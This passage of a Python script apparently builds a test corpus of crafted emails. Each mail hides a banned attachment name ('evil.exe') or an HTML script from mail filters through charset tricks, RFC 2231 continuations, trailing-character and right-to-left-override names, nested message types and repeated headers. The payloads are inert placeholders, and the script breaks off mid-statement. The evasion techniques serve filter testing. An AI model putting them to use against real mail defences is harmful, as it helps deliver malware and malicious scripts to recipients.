#!/usr/bin/env python3
"""Writes crafted mails that each hide a banned attachment name ("evil.exe") or an HTML script from a
mail filter, in every shape that mail readers read differently.

Usage: attack_mails.py OUTDIR

Writes OUTDIR/<family>-<variant>-<where>.eml and OUTDIR/manifest.tsv, one line a mail:
  file TAB family TAB hides TAB what
where hides is "name" (a reader shows a name ending in .exe, as the recipient's system saves it) or
"script" (a reader renders HTML that runs script). The output is the same at every run.

Each mail is written as it is ("top"); most also inside another mail as one of its parts ("nested") and
as an attached mail ("attached"), since a filter may read a shape at the top that it misses deeper down.
"""
import base64
import binascii
import os
import sys
import zlib

CRLF = b"\r\n"
EXE = b"MZ\x90\x00\x03\x00\x00\x00\x04\x00\x00\x00\xff\xff\x00\x00\xb8" + b"\x00" * 7 + b"evil payload"
SCRIPT = "<script>evil()</script>"
PAGE = "<html><head><title>t</title></head><body><p>Hello</p>" + SCRIPT + "</body></html>"
HEAD = b"From: a@x.test\r\nTo: b@y.test\r\nSubject: s\r\nDate: Mon, 1 Jan 2024 00:00:00 +0000\r\nMIME-Version: 1.0\r\n"


def b(text):
    return text.encode("latin-1") if isinstance(text, str) else text


def b64(data, width=76):
    text = base64.b64encode(b(data))
    return CRLF.join(text[i:i + width] for i in range(0, len(text), width)) + CRLF


def part(headers, body):
    """A MIME part (or a mail without the common fields): header lines, an empty line, the body."""
    return b"".join(b(h) + CRLF for h in headers) + CRLF + b(body)


def multipart(boundary, parts, subtype="mixed", header=None, preamble=b""):
    # A mail inside keeps its own boundaries: the enclosing one must differ from each of them.
    # (A count after "=_", so that no boundary is the start of another.)
    base, n = boundary, 1
    while header is None and any(b"--" + b(boundary) in p for p in parts):
        n += 1
        boundary = base[:2] + str(n) + base[2:]
    head = header or 'Content-Type: multipart/%s; boundary="%s"' % (subtype, boundary)
    body = preamble
    for p in parts:
        body += b"--" + b(boundary) + CRLF + p + CRLF
    body += b"--" + b(boundary) + b"--" + CRLF
    return part([head], body)


TEXT = part(["Content-Type: text/plain; charset=us-ascii"], "Hello.\r\n")


def mail(top):
    return HEAD + top


def with_attachment(attachment):
    return mail(multipart("=_B", [TEXT, attachment]))


def exe_part(headers):
    return part(headers + ["Content-Transfer-Encoding: base64"], b64(EXE))


def html_part(html, headers=None, encoding="7bit"):
    headers = headers if headers is not None else ["Content-Type: text/html; charset=us-ascii"]
    data = b(html)
    if encoding == "base64":
        return part(headers + ["Content-Transfer-Encoding: base64"], b64(data))
    return part(headers + ["Content-Transfer-Encoding: " + encoding], data + CRLF)


def html_mail(html_or_part):
    p = html_or_part if isinstance(html_or_part, bytes) else html_part(html_or_part)
    return mail(multipart("=_B", [part(["Content-Type: multipart/alternative; boundary=\"=_A\""],
                                       b"--=_A\r\n" + TEXT + b"\r\n--=_A\r\n" + p + b"\r\n--=_A--\r\n")]))


def named(disposition_value=None, type_value=None):
    """Headers of an attachment whose name is given raw, in Content-Disposition or Content-Type."""
    headers = ["Content-Type: application/octet-stream" + ("; " + type_value if type_value else "")]
    if disposition_value:
        headers.append("Content-Disposition: attachment; " + disposition_value)
    return headers


def pct(data):
    return "".join("%%%02X" % c for c in data)


def q_word(data):
    return "".join(chr(c) if chr(c).isalnum() else "=%02X" % c for c in data)


class Corpus:
    def __init__(self, out):
        self.out = out
        self.rows = []
        self.names = set()

    def add(self, family, variant, hides, what, data, wrap=True):
        forms = [("top", data)]
        if wrap:
            forms += [("nested", nested(data)), ("attached", attached(data))]
        for where, bytes_ in forms:
            name = "%s-%s-%s.eml" % (family, variant, where)
            if name in self.names:
                raise ValueError("two mails named " + name)
            self.names.add(name)
            with open(os.path.join(self.out, name), "wb") as f:
                f.write(bytes_)
            shown = "".join(c if " " <= c < "\x7f" else "\\x%02x" % ord(c) for c in what)
            self.rows.append((name, family, hides, "%s (%s)" % (shown, where)))

    def finish(self):
        with open(os.path.join(self.out, "manifest.tsv"), "w") as f:
            for row in self.rows:
                f.write("\t".join(row) + "\n")


def nested(data):
    """The mail as the second part of another: its fields become the part's header."""
    return mail(multipart("=_O", [TEXT, data.split(b"MIME-Version: 1.0\r\n", 1)[-1]]))


def attached(data):
    return mail(multipart("=_O", [TEXT, part(["Content-Type: message/rfc822",
                                              'Content-Disposition: attachment; filename="fwd.eml"'], data)]))


# 1. Names and HTML in charsets whose bytes do not keep ASCII as ASCII, or hide it behind shifts.
NAME_CHARSETS = [
    ("utf-16", "evil.exe".encode("utf-16")),
    ("utf-16", "evil.exe".encode("utf-16-be"), "utf-16-no-bom"),  # big-endian by RFC 2781
    ("utf-16le", "evil.exe".encode("utf-16-le")),
    ("UTF-16BE", "evil.exe".encode("utf-16-be")),
    ("utf-32", "evil.exe".encode("utf-32")),
    ("utf-32le", "evil.exe".encode("utf-32-le")),
    ("utf-32be", "evil.exe".encode("utf-32-be")),
    ("ucs-2", "evil.exe".encode("utf-16-be")),
    ("ucs-4", "evil.exe".encode("utf-32-be")),
    ("utf-7", b"evil.+AGUAeABl-"),
    ("iso-2022-jp", b"evil.\x1b$B\x1b(Bexe"),
    ("iso-2022-jp-2", b"evil.\x1b$B\x1b(Bexe"),
    ("iso-2022-kr", b"\x1b$)Cevil.\x0e\x0fexe"),
    ("iso-2022-cn", b"\x1b$)Aevil.\x0e\x0fexe"),
    ("hz-gb-2312", b"evil.~{~}exe"),
    ("ibm037", "evil.exe".encode("cp037")),
    ("ibm500", "evil.exe".encode("cp500")),
    ("ibm1026", "evil.exe".encode("cp1026")),
    ("ibm273", "evil.exe".encode("cp273")),
    ("cp875", "evil.exe".encode("cp875")),
    ("ibm424", "evil.exe".encode("cp424")),
    ("x-unknown-charset", b"evil.exe"),
]


# Other names iconv knows for charsets of that kind: a filter that knows them by a table misses these.
ALIASES = [
    ("UNICODELITTLE", "evil.exe".encode("utf-16-le")), ("UNICODEBIG", "evil.exe".encode("utf-16-be")),
    ("UCS-2LE", "evil.exe".encode("utf-16-le")), ("UCS-2BE", "evil.exe".encode("utf-16-be")),
    ("UTF16LE", "evil.exe".encode("utf-16-le")), ("CSUNICODE", "evil.exe".encode("utf-16-be")),
    ("UTF32BE", "evil.exe".encode("utf-32-be")), ("UCS-4LE", "evil.exe".encode("utf-32-le")),
    ("ISO-10646/UCS2", "evil.exe".encode("utf-16-be")),
    ("EBCDIC-US", "evil.exe".encode("cp037")), ("EBCDIC-CP-US", "evil.exe".encode("cp037")),
    ("IBM1047", "evil.exe".encode("cp037")), ("CP1140", "evil.exe".encode("cp1140")),
    ("EBCDIC-INT", "evil.exe".encode("cp037")),
    ("UTF-7-IMAP", b"evil.&AGUAeABl-"), ("UTF7", b"evil.+AGUAeABl-"),
    ("ISO-2022-JP-3", b"evil.\x1b$B\x1b(Bexe"), ("ISO-2022-CN-EXT", b"\x1b$)Aevil.\x0e\x0fexe"),
]


def charsets(c):
    for label, data in ALIASES:
        c.add("charset-name", label.lower().replace("/", "-") + "-alias-word-b-filename", "name",
              "encoded word (B) in filename, charset " + label,
              with_attachment(exe_part(named('filename="=?%s?B?%s?="' % (label, base64.b64encode(data).decode())))),
              wrap=False)
        c.add("charset-name", label.lower().replace("/", "-") + "-alias-rfc2231-name", "name",
              "RFC 2231 name*, charset " + label,
              with_attachment(exe_part(named(type_value="name*=%s''%s" % (label, pct(data))))), wrap=False)
    for entry in NAME_CHARSETS:
        label, data = entry[:2]
        v = entry[2] if len(entry) > 2 else label.lower()
        b_word = "=?%s?B?%s?=" % (label, base64.b64encode(data).decode())
        q = "=?%s?Q?%s?=" % (label, q_word(data))
        c.add("charset-name", v + "-word-b-filename", "name", "encoded word (B) in filename",
              with_attachment(exe_part(named('filename="%s"' % b_word))))
        c.add("charset-name", v + "-word-q-name", "name", "encoded word (Q) in name",
              with_attachment(exe_part(named(type_value='name="%s"' % q))), wrap=False)
        c.add("charset-name", v + "-rfc2231-filename", "name", "RFC 2231 filename*",
              with_attachment(exe_part(named("filename*=%s''%s" % (label, pct(data))))), wrap=False)
        c.add("charset-name", v + "-rfc2231-name", "name", "RFC 2231 name* with a language",
              with_attachment(exe_part(named(type_value="name*=%s'en'%s" % (label, pct(data))))), wrap=False)
    # A language in an encoded word (RFC 2231 section 5).
    data = "evil.exe".encode("utf-16-le")
    c.add("charset-name", "utf-16le-word-language", "name", "encoded word with a language",
          with_attachment(exe_part(named('filename="=?utf-16le*en?B?%s?="' % base64.b64encode(data).decode()))))


HTML_CHARSETS = [
    ("utf-16", PAGE.encode("utf-16")),
    ("utf-16le", PAGE.encode("utf-16-le")),
    ("utf-16be", PAGE.encode("utf-16-be")),
    ("utf-32", PAGE.encode("utf-32")),
    ("utf-32le", PAGE.encode("utf-32-le")),
    ("utf-7", PAGE.encode("utf-7")),
    ("iso-2022-jp", PAGE.replace("<script>", "<scr\x1b$B\x1b(Bipt>").encode("latin-1")),
    ("iso-2022-kr", ("\x1b$)C" + PAGE.replace("<script>", "<scr\x0e\x0fipt>")).encode("latin-1")),
    ("hz-gb-2312", PAGE.replace("<script>", "<scr~{~}ipt>").encode("latin-1")),
    ("ibm037", PAGE.encode("cp037")),
    ("ibm500", PAGE.encode("cp500")),
]


HTML_ALIASES = [("UNICODELITTLE", PAGE.encode("utf-16-le")), ("UCS-2BE", PAGE.encode("utf-16-be")),
                ("EBCDIC-US", PAGE.encode("cp037")), ("UTF32LE", PAGE.encode("utf-32-le")),
                ("UTF16", PAGE.encode("utf-16")), ("CSUNICODE", PAGE.encode("utf-16-be")),
                ("UCS-4", PAGE.encode("utf-32-be")), ("IBM1047", PAGE.encode("cp037")),
                ("CP1140", PAGE.encode("cp1140")), ("UTF7", PAGE.encode("utf-7")),
                ("ISO-2022-JP-3", PAGE.replace("<script>", "<scr\x1b$B\x1b(Bipt>").encode("latin-1")),
                ("ISO-2022-CN-EXT", ("\x1b$)A" + PAGE.replace("<script>", "<scr\x0e\x0fipt>")).encode("latin-1"))]


def html_charsets(c):
    for label, data in HTML_ALIASES:
        c.add("charset-html", label.lower() + "-alias-body", "script", "HTML text in " + label,
              html_mail(html_part(data, ["Content-Type: text/html; charset=" + label], "base64")), wrap=False)
    for label, data in HTML_CHARSETS:
        v = label.lower()
        c.add("charset-html", v + "-body", "script", "HTML text in " + label,
              html_mail(html_part(data, ["Content-Type: text/html; charset=" + label], "base64")))
        c.add("charset-html", v + "-attachment", "script", "HTML attachment in " + label,
              with_attachment(html_part(data, ['Content-Type: text/html; charset="%s"; name="page.html"' % label,
                                               'Content-Disposition: attachment; filename="page.html"'], "base64")),
              wrap=False)
    # A byte-order mark decides a browser's reading over any declared charset.
    for label, data in [("none", b"\xff\xfe" + PAGE.encode("utf-16-le")),
                        ("iso-8859-1", b"\xff\xfe" + PAGE.encode("utf-16-le")),
                        ("us-ascii", b"\xfe\xff" + PAGE.encode("utf-16-be"))]:
        type_ = "Content-Type: text/html" + ("" if label == "none" else "; charset=" + label)
        c.add("charset-html", "bom-utf16-declared-" + label, "script", "UTF-16 with a byte-order mark, declared " + label,
              html_mail(html_part(data, [type_], "base64")))
    # The charset parameter in the forms mail programs read it, and other transfer encodings.
    utf16 = PAGE.encode("utf-16-le")
    for variant, type_, encoding in [
            ("quoted-comment", 'Content-Type: text/html; charset="UTF-16LE" (wide)', "base64"),
            ("rfc2231", "Content-Type: text/html; charset*=''utf-16le", "base64"),
            ("upper-case", "Content-Type: TEXT/HTML; CHARSET=UTF-16LE", "base64"),
            ("quoted-printable", "Content-Type: text/html; charset=utf-16le", "quoted-printable")]:
        body = html_part(utf16, [type_], "base64") if encoding == "base64" else \
            part([type_, "Content-Transfer-Encoding: quoted-printable"],
                 "".join("=%02X" % ch if ch < 0x21 or ch > 0x7e or ch == 0x3d else chr(ch) for ch in utf16) + "\r\n")
        c.add("charset-html", "utf-16le-" + variant, "script", type_ + ", " + encoding, html_mail(body), wrap=False)
    # A script in a UTF-7 or UTF-16 page that only the declared charset shows (the bytes hold none).
    for variant, doc in [("onload", '<body onload="evil()"><p>a</p></body>'),
                         ("javascript-url", '<a href="javascript:evil()">a</a>')]:
        c.add("charset-html", "utf-7-" + variant, "script", "UTF-7 HTML with " + variant,
              html_mail(html_part(doc.encode("utf-7"), ["Content-Type: text/html; charset=utf-7"])), wrap=False)
    # The charset given only inside the HTML (a meta or an XML declaration), or by a byte-order mark, while
    # the header says nothing or something else.
    utf7_body = "<p>a</p>" + SCRIPT.encode("utf-7").decode("ascii")
    ebcdic = "<html><head><meta charset=ibm037></head>".encode("ascii") + "<body><p>a</p>" .encode("cp037") + \
        SCRIPT.encode("cp037")
    for variant, data, type_ in [
            ("meta-charset-utf-7", '<html><head><meta charset="utf-7"></head><body>' + utf7_body, "text/html"),
            ("meta-http-equiv-utf-7", '<html><head><meta http-equiv="Content-Type" content="text/html; charset=utf-7">'
             '</head><body>' + utf7_body, "text/html; charset=iso-8859-1"),
            ("meta-charset-ebcdic", ebcdic, "text/html"),
            ("bom-utf32le-declared-none", b"\xff\xfe\x00\x00" + PAGE.encode("utf-32-le"), "text/html"),
            ("bom-utf16be-declared-utf-8", b"\xfe\xff" + PAGE.encode("utf-16-be"), "text/html; charset=utf-8"),
            ("utf-16-no-bom-le", PAGE.encode("utf-16-le"), "text/html; charset=utf-16"),
            ("utf-32be-no-bom", PAGE.encode("utf-32-be"), "text/html; charset=utf-32")]:
        c.add("charset-html", variant, "script", "HTML declared %s: %s" % (type_, variant),
              html_mail(html_part(data, ["Content-Type: " + type_], "base64")), wrap=variant == "meta-charset-utf-7")
    # Charset names as Python's readers spell them, which the C library knows only in another form.
    for label, data in [("utf-16-le", PAGE.encode("utf-16-le")), ("UTF_7", PAGE.encode("utf-7")),
                        ("037", PAGE.encode("cp037")), ("unicodebigunmarked", PAGE.encode("utf-16-be")),
                        ("ebcdic_cp_us", PAGE.encode("cp037"))]:
        c.add("charset-html", "reader-spelling-" + label.lower().replace("_", "-"), "script", "HTML text in " + label,
              html_mail(html_part(data, ["Content-Type: text/html; charset=" + label], "base64")),
              wrap=label == "utf-16-le")
    # UTF-16 whose line breaks are not CRLF pairs of bytes, as 8bit; a charset parameter given twice.
    lines = ("<html><body>\r\n<p>a</p>\r\n" + SCRIPT + "\r\n</body></html>\r\n").encode("utf-16-le")
    c.add("charset-html", "utf-16le-8bit-lines", "script", "UTF-16LE HTML in 8bit with line breaks",
          html_mail(part(["Content-Type: text/html; charset=utf-16le", "Content-Transfer-Encoding: 8bit"], lines)))
    for variant, type_ in [("charset-twice-last", "text/html; charset=us-ascii; charset=utf-7"),
                           ("charset-twice-first", "text/html; charset=utf-7; charset=us-ascii")]:
        c.add("charset-html", variant, "script", type_, html_mail(html_part(PAGE.encode("utf-7"), ["Content-Type: " + type_])),
              wrap=False)
    # A type and its charset without the ';' between them, which GMime reads as both.
    c.add("charset-html", "type-without-semicolon", "script", "Content-Type: text/html charset=us-ascii",
          html_mail(html_part(PAGE, ["Content-Type: text/html charset=us-ascii"])))
    c.add("charset-html", "charset-without-semicolon", "script", "Content-Type: text/html charset=utf-7",
          html_mail(html_part(PAGE.encode("utf-7"), ["Content-Type: text/html charset=utf-7"])), wrap=False)
    c.add("charset-html", "utf-7-onerror-attachment", "script", "a UTF-7 HTML attachment with an onerror handler",
          with_attachment(html_part('<img src=x onerror="evil()">'.encode("utf-7"),
                                    ['Content-Type: text/html; charset=utf-7; name="page.html"'])))
    c.add("charset-html", "iso-2022-jp-handler", "script", "an onload handler split by ISO-2022-JP shifts",
          html_mail(html_part(b'<body on\x1b$B\x1b(Bload="evil()"><p>a</p></body>',
                              ["Content-Type: text/html; charset=iso-2022-jp"])), wrap=False)
    # A page in UTF-16 by its byte-order mark inside TNEF, where no type gives a charset.
    c.add("charset-html", "utf-16-page-in-tnef", "script", "a UTF-16 page.html inside TNEF",
          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
                               b64(tnef([("page.html", b"\xff\xfe" + PAGE.encode("utf-16-le"), None)])))), wrap=False)
    svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"><script>evil()</script></svg>'
    c.add("charset-html", "svg-utf-16-attachment", "script", "an SVG attachment in UTF-16",
          with_attachment(html_part(svg.encode("utf-16"), ['Content-Type: image/svg+xml; charset=utf-16',
                                                           'Content-Disposition: attachment; filename="pic.svg"'],
                                    "base64")), wrap=False)


# 2. Names as the recipient's system saves them.
SAVED = [
    ("trailing-dot", 'filename="evil.exe."'),
    ("trailing-dots", 'filename="evil.exe..."'),
    ("trailing-blank", 'filename="evil.exe "'),
    ("trailing-dots-blanks", 'filename="evil.exe . . "'),
    ("trailing-tab", "filename*=utf-8''evil.exe%09"),
    ("nul-cut", "filename*=utf-8''evil.exe%00.txt"),
    ("nul-cut-word", 'filename="=?utf-8?Q?evil.exe=00.txt?="'),
    ("control-01-cut", "filename*=utf-8''evil.exe%01.txt"),
    ("control-lf-cut", "filename*=utf-8''evil.exe%0A.txt"),
    ("control-cr-cut", "filename*=utf-8''evil.exe%0D.txt"),
    ("control-1f-cut", "filename*=utf-8''evil.exe%1F.txt"),
    ("control-del-cut", "filename*=utf-8''evil.exe%7F.txt"),
    ("control-c1-cut", "filename*=utf-8''evil.exe%C2%85.txt"),
    ("one-dot-leader", "filename*=utf-8''evil%E2%80%A4exe"),
    ("fullwidth-stop", "filename*=utf-8''evil%EF%BC%8Eexe"),
    ("small-stop", "filename*=utf-8''evil%EF%B9%92exe"),
    ("ideographic-stop", "filename*=utf-8''evil%E3%80%82exe"),
    ("halfwidth-ideographic-stop", "filename*=utf-8''evil%EF%BD%A1exe"),
    ("rtl-override-inside", "filename*=utf-8''evil.e%E2%80%AExe"),
    ("rtl-override-after-dot", "filename*=utf-8''evil.%E2%80%AEexe"),
    ("rtl-override-disguise", "filename*=utf-8''evil%E2%80%AEgpj.exe"),
    ("trailing-nbsp", "filename*=utf-8''evil.exe%C2%A0"),
    ("trailing-ideographic-space", "filename*=utf-8''evil.exe%E3%80%80"),
    ("trailing-zero-width-space", "filename*=utf-8''evil.exe%E2%80%8B"),
    ("trailing-bom", "filename*=utf-8''evil.exe%EF%BB%BF"),
    ("trailing-word-joiner", "filename*=utf-8''evil.exe%E2%81%A0"),
    ("trailing-dot-in-name", 'name="evil.exe."'),
    ("trailing-tab-quoted", 'filename="evil.exe\t"'),
    ("trailing-en-space", "filename*=utf-8''evil.exe%E2%80%82"),
    ("trailing-rlm", "filename*=utf-8''evil.exe%E2%80%8F"),
    ("trailing-dot-blank-word", 'filename="=?utf-8?Q?evil.exe=2E=20?="'),
]


def saved_names(c):
    for variant, value in SAVED:
        headers = named(type_value=value) if value.startswith("name") else named(value)
        c.add("saved-name", variant, "name", "name " + value, with_attachment(exe_part(headers)),
              wrap=variant in ("trailing-dot", "nul-cut", "one-dot-leader", "rtl-override-inside"))
    for variant, name in [("trailing-dot", '"page.html."'), ("trailing-blank", '"page.htm "'),
                          ("nul-cut", "*=utf-8''page.html%00.txt"), ("fullwidth-stop", "*=utf-8''page%EF%BC%8Ehtml"),
                          ("trailing-dots-blanks", '"page.html . ."'), ("control-cut", "*=utf-8''page.shtml%01.txt"),
                          ("rtl-override", "*=utf-8''page.%E2%80%AEhtml"), ("zero-width", "*=utf-8''page.ht%E2%80%8Bml"),
                          ("trailing-nbsp", "*=utf-8''page.htm%C2%A0"),
                          ("utf16-word", '"=?utf-16le?B?%s?="' % base64.b64encode("page.html.".encode("utf-16-le")).decode()),
                          ("svg-trailing-dot", '"pic.svg."'), ("xhtml-trailing-blank", '"page.xhtml "'),
                          ("upper-case", '"PAGE.HTML"'), ("trailing-ideographic-space", "*=utf-8''page.html%E3%80%80"),
                          ("trailing-zero-width-space", "*=utf-8''page.html%E2%80%8B"),
                          ("continuation", '*0="page"; filename*1=".html."'),
                          ("xht-trailing-dot", '"page.xht."'), ("shtml-trailing-tab", "*=utf-8''page.shtml%09"),
                          ("trailing-line-separator", "*=utf-8''page.html%E2%80%A8"),
                          ("middle-dot", "*=utf-8''page%C2%B7html"), ("raised-dot", "*=utf-8''page%E2%B8%B3htm")]:
        c.add("saved-name", "html-attachment-" + variant, "script", "HTML attachment named " + name,
              with_attachment(html_part(PAGE, ["Content-Type: application/octet-stream",
                                               "Content-Disposition: attachment; filename" + ("=" if name[0] == '"' else "") + name])),
              wrap=variant in ("trailing-dot", "trailing-blank", "nul-cut", "fullwidth-stop"))
    # The name only in Content-Type, and on a text part, which a mail program shows as an attachment.
    c.add("saved-name", "html-attachment-type-name-trailing-dot", "script", "HTML attachment with name=\"page.html.\"",
          with_attachment(html_part(PAGE, ['Content-Type: application/octet-stream; name="page.html."'])))
    c.add("saved-name", "html-text-named", "script", "a text/plain part named page.html",
          with_attachment(html_part(PAGE, ['Content-Type: text/plain; charset=us-ascii; name="page.html"'])))
    c.add("saved-name", "html-text-named-attachment", "script", "a text/plain attachment named page.htm.",
          with_attachment(html_part(PAGE, ["Content-Type: text/plain",
                                           'Content-Disposition: attachment; filename="page.htm."'])), wrap=False)


# 3. RFC 2231 continuations as lenient readers join them.
CONTINUATIONS = [
    ("plain", 'filename*0="evil"; filename*1=".exe"'),
    ("leading-zeros", 'filename*00="evil"; filename*01=".exe"'),
    ("gap", 'filename*0="evil"; filename*2=".exe"'),
    ("missing-first", 'filename*1="evil"; filename*2=".exe"'),
    ("reverse-order", 'filename*1=".exe"; filename*0="evil"'),
    ("numeric-order", 'filename*0="ev"; filename*10=".exe"; filename*2="il"'),
    ("encoded-sections", "filename*0*=utf-8''evil; filename*1*=%2Eexe"),
    ("encoded-then-plain", "filename*0*=utf-8''evil; filename*1=.exe"),
    ("beside-plain-name", 'filename="harmless.txt"; filename*0="evil"; filename*1=".exe"'),
    ("beside-extended", "filename*=utf-8''harmless.txt; filename*0=\"evil\"; filename*1=\".exe\""),
    ("first-encoded-missing", "filename*1*=utf-8''evil; filename*2=.exe"),
    ("only-high-section", 'filename*7="evil.exe"'),
    ("utf-16-sections", "filename*0*=utf-16le''%s; filename*1*=%s" % (pct("evil".encode("utf-16-le")),
                                                                    pct(".exe".encode("utf-16-le")))),
    ("repeated-plain", 'filename="harmless.txt"; filename="evil.exe"'),
    ("plain-then-encoded", "filename*0=\"ev\"; filename*1*=il%2Eexe"),
    ("lower-percent", "filename*=utf-8''evil%2eexe"),
    ("charset-only", "filename*=utf-8''%65vil.exe"),
    ("no-charset", "filename*=''evil%2Eexe"),
    ("blank-around-equals", 'filename*0 = "evil"; filename*1 = ".exe"'),
    ("star-on-plain", 'filename*="evil.exe"'),
]


def continuations(c):
    for variant, value in CONTINUATIONS:
        c.add("rfc2231", variant + "-filename", "name", value, with_attachment(exe_part(named(value))),
              wrap=variant in ("leading-zeros", "gap", "missing-first"))
        in_name = value.replace("filename", "name")
        c.add("rfc2231", variant + "-name", "name", in_name, with_attachment(exe_part(named(type_value=in_name))),
              wrap=False)


# 4. Attached mails of every type.
INNER_NAME = with_attachment(exe_part(named('filename="evil.exe"')))
INNER_SCRIPT = html_mail(PAGE)


def attached_mail_types(c):
    types = [
        ("global", ["Content-Type: message/global"]),
        ("news", ["Content-Type: message/news"]),
        ("partial-whole", ['Content-Type: message/partial; id="p1@x.test"; number=1; total=1']),
        ("partial-upper", ['Content-Type: MESSAGE/PARTIAL; number="1"; total="1"; id="p2@x.test"']),
        ("rfc822-comment", ["Content-Type: message/rfc822 (forwarded)"]),
        ("rfc822-params", ["Content-Type: message/rfc822; x-mac-type=0"]),
        ("global-named", ['Content-Type: message/global; name="fwd.u8msg"']),
        # Python's parser reads the content of every message/* part as a mail.
        ("external-body", ["Content-Type: message/external-body; access-type=x-mail"]),
        ("partial-later", ['Content-Type: message/partial; id="p3@x.test"; number=2; total=2']),
        ("unknown-subtype", ["Content-Type: message/x-forwarded"]),
    ]
    for variant, headers in types:
        for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
            c.add("attached-type", variant + "-" + hides, hides, headers[0],
                  mail(multipart("=_B", [TEXT, part(headers, inner)])), wrap=hides == "name")
    # A digest's parts default to message/rfc822.
    for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
        digest = multipart("=_D", [part([], inner), part([], mail(TEXT))], "digest")
        c.add("attached-type", "digest-default-" + hides, hides, "multipart/digest part without Content-Type",
              mail(multipart("=_B", [TEXT, digest])))
        c.add("attached-type", "digest-top-" + hides, hides, "a mail that is a multipart/digest",
              mail(multipart("=_D", [part([], inner)], "digest")), wrap=False)
        inside = multipart("=_E", [multipart("=_D", [part(["Content-Type: text/plain"], "x"), part([], inner)],
                                             "digest")], "digest")
        c.add("attached-type", "digest-in-digest-" + hides, hides, "the second untyped part of a digest in a digest",
              mail(multipart("=_B", [TEXT, inside])), wrap=False)
        only_disposition = multipart("=_D", [part(['Content-Disposition: attachment; filename="fwd.eml"'], inner)],
                                     "digest")
        c.add("attached-type", "digest-disposition-only-" + hides, hides,
              "a digest part with a Content-Disposition and no Content-Type",
              mail(multipart("=_B", [TEXT, only_disposition])), wrap=False)
    # A delivery report's blocks are each a part's header to Python's parser.
    report = b"Reporting-MTA: dns; x.test\r\n\r\nFinal-Recipient: rfc822; b@y.test\r\n" \
             b"Content-Disposition: attachment; filename=\"evil.exe\"\r\n"
    c.add("attached-type", "delivery-status-block", "name", "a name in the second block of a delivery report",
          mail(multipart("=_B", [TEXT, part(["Content-Type: message/delivery-status"], report)], "report")))
    # Encoded, which RFC 2046 forbids and some readers decode.
    for variant, enc, body in (("base64", "base64", b64(INNER_NAME)),
                               ("quoted-printable", "quoted-printable", binascii.b2a_qp(INNER_NAME))):
        c.add("attached-type", "rfc822-" + variant, "name", "message/rfc822 in " + enc,
              mail(multipart("=_B", [TEXT, part(["Content-Type: message/rfc822",
                                                 "Content-Transfer-Encoding: " + enc], body)])))
    c.add("attached-type", "global-base64", "name", "message/global in base64 (RFC 6532 allows it)",
          mail(multipart("=_B", [TEXT, part(["Content-Type: message/global", "Content-Transfer-Encoding: base64"],
                                            b64(INNER_NAME))])))


# 5. Repeated structural fields (Python reads the first, GMime the last).
def repeated_fields(c):
    exe = b64(EXE)
    cases = [
        ("type-plain-then-named", "name",
         part(["Content-Type: text/plain", 'Content-Type: application/octet-stream; name="evil.exe"',
               "Content-Transfer-Encoding: base64"], exe)),
        ("type-named-then-plain", "name",
         part(['Content-Type: application/octet-stream; name="evil.exe"', "Content-Type: text/plain",
               "Content-Transfer-Encoding: base64"], exe)),
        ("disposition-inline-then-named", "name",
         part(["Content-Type: application/octet-stream", "Content-Disposition: inline",
               'Content-Disposition: attachment; filename="evil.exe"', "Content-Transfer-Encoding: base64"], exe)),
        ("disposition-two-names", "name",
         part(["Content-Type: application/octet-stream", 'Content-Disposition: attachment; filename="harmless.txt"',
               'Content-Disposition: attachment; filename="evil.exe"', "Content-Transfer-Encoding: base64"], exe)),
        ("type-plain-then-html", "script",
         part(["Content-Type: text/plain", "Content-Type: text/html"], PAGE + "\r\n")),
        ("type-html-then-plain", "script",
         part(["Content-Type: text/html", "Content-Type: text/plain"], PAGE + "\r\n")),
        ("encoding-7bit-then-base64", "script",
         part(["Content-Type: text/html", "Content-Transfer-Encoding: 7bit", "Content-Transfer-Encoding: base64"],
              b64(PAGE))),
        ("encoding-base64-then-7bit", "script",
         part(["Content-Type: text/html", "Content-Transfer-Encoding: base64", "Content-Transfer-Encoding: 7bit"],
              b64(PAGE))),
        ("encoding-qp-then-base64", "script",
         part(["Content-Type: text/html", "Content-Transfer-Encoding: quoted-printable",
               "Content-Transfer-Encoding: base64"], b64(PAGE))),
        ("type-plain-then-blank-colon-html", "script",
         part(["Content-Type: text/plain", "Content-Type : text/html"], PAGE + "\r\n")),
        ("type-plain-then-mail", "name",
         part(["Content-Type: text/plain", "Content-Type: message/rfc822"],
              mail(multipart("=_I", [TEXT, exe_part(named('filename="evil.exe"'))])))),
    ]
    cases += [
        ("encoding-tnef-7bit-then-base64", "name",
         part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: 7bit",
               "Content-Transfer-Encoding: base64"], b64(tnef([("evil.exe", EXE, None)])))),
        ("encoding-signed-7bit-then-base64", "name",
         part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
               "Content-Transfer-Encoding: 7bit", "Content-Transfer-Encoding: base64"], b64(signed_data(INNER_NAME)))),
    ]
    two_encodings = html_mail(part(["Content-Type: text/html", "Content-Transfer-Encoding: 7bit",
                                    "Content-Transfer-Encoding: base64"], b64(PAGE)))
    cases += [
        ("encoding-in-tnef-mail", "script",
         part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
              b64(tnef([("fwd.eml", two_encodings, None)])))),
        ("encoding-in-signed", "script",
         part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
               "Content-Transfer-Encoding: base64"], b64(signed_data(two_encodings)))),
    ]
    for variant, hides, p in cases:
        c.add("repeated-field", variant, hides, variant, mail(multipart("=_B", [TEXT, p])),
              wrap=variant not in ("encoding-tnef-7bit-then-base64", "encoding-signed-7bit-then-base64",
                                   "encoding-in-tnef-mail", "encoding-in-signed"))
    # Two boundary parameters: the parts behind the second hide the name.
    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
    for variant, value in (("boundary-first-unused", 'boundary="=_F"; boundary="=_S"'),
                           ("boundary-second-unused", 'boundary="=_S"; boundary="=_F"'),
                           ("boundary-plain-and-extended", "boundary=\"=_F\"; boundary*=''=_S")):
        c.add("repeated-field", variant, "name", value,
              mail(part(["Content-Type: multipart/mixed; " + value], b"--=_F\r\n" + TEXT + b"\r\n" + inner + b"--=_F--\r\n")))
    for variant, fields in (("two-types-top", ["Content-Type: text/plain", 'Content-Type: multipart/mixed; boundary="=_S"']),
